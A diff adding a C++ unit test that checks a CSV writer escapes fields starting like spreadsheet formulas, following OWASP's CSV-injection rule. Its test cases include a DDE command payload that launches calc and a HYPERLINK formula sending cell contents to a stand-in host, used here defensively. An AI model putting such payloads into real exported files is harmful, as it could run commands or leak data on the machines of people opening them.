@@ -110,6 +110,38 @@ TEST_F(JournalFileTest, AppendsOneRowByteForByte) {
   }
 }
 
+// OWASP's rule against CSV injection: a field starting with '=', '+', '-',
+// '@', a tab or a CR gets a leading "'", which a spreadsheet reads as
+// "this is text"; ';' and '"' are quoted after that as always.
+TEST(CsvRowTest, AFieldThatStartsLikeAFormulaIsText) {
+  struct Case {
+    std::string field;
+    std::string written;
+  };
+  const Case cases[] = {
+      {"=1+2", "'=1+2"},
+      {"+79001234567", "'+79001234567"},
+      {"-3", "'-3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\tx", "'\tx"},
+      {"\rx", "'\rx"},
+      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+      {"=HYPERLINK(\"http://x.example/?a=\"&A1,\"y\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?a=\"\"&A1,\"\"y\"\")\""},
+      {"=a;b", "\"'=a;b\""},
+      // Only the first byte counts, and a "'" already there is not doubled.
+      {"a=b", "a=b"},
+      {" =1", " =1"},
+      {"'=1", "'=1"},
+      {"7-б", "7-б"},
+      {"", ""},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(files::CsvRow({c.field}), c.written) << c.field;
+    EXPECT_EQ(files::CsvRow({"1", c.field, "2"}), "1;" + c.written + ";2") << c.field;
+  }
+}
+
 TEST_F(JournalFileTest, NameIsFoundWhateverItsLetterCase) {
   WriteBytes(HostName("журнал.CSV"_cp1251), "");
   files::AppendJournalRow({"a", "b"});
